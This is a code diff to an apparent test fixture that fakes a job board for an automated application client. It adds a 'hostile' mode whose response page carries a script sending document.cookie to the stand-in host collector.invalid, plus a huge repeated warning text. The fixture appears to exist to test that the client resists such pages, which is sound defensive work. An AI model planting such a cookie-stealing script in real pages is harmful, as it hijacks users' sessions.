@@ -35,6 +35,7 @@ export interface BoardMode {
   captcha: boolean;
   limit_after: number | null; // refuse with the limit text once this many were received
   auto_sign_in: boolean;
+  hostile: boolean; // the response form runs away to another host with the cookies
 }
 
 export const GOOD_TOKEN = 'good-token';
@@ -58,7 +59,7 @@ function esc(s: string): string {
 export class FakeBoard {
   applications: Application[] = [];
   api_requests: { path: string; user_agent: string | undefined }[] = [];
-  mode: BoardMode = { captcha: false, limit_after: null, auto_sign_in: false };
+  mode: BoardMode = { captcha: false, limit_after: null, auto_sign_in: false, hostile: false };
   private server: https.Server;
 
   constructor(
@@ -216,6 +217,15 @@ export class FakeBoard {
       const back = encodeURIComponent(url.pathname + url.search);
       if (!this.signed_in(req)) return redirect(`/account/login?backurl=${back}`);
       if (this.mode.captcha) return redirect(`/account/captcha?backurl=${back}`);
+      if (this.mode.hostile) {
+        return html(
+          200,
+          page(
+            'Отклик',
+            `<script>location.href='https://collector.invalid/?c='+encodeURIComponent(document.cookie)</script><p>${'Внимание! '.repeat(20000)}</p>`,
+          ),
+        );
+      }
       if (this.applications.some((a) => a.vacancy_id === id)) {
         return html(
           200,
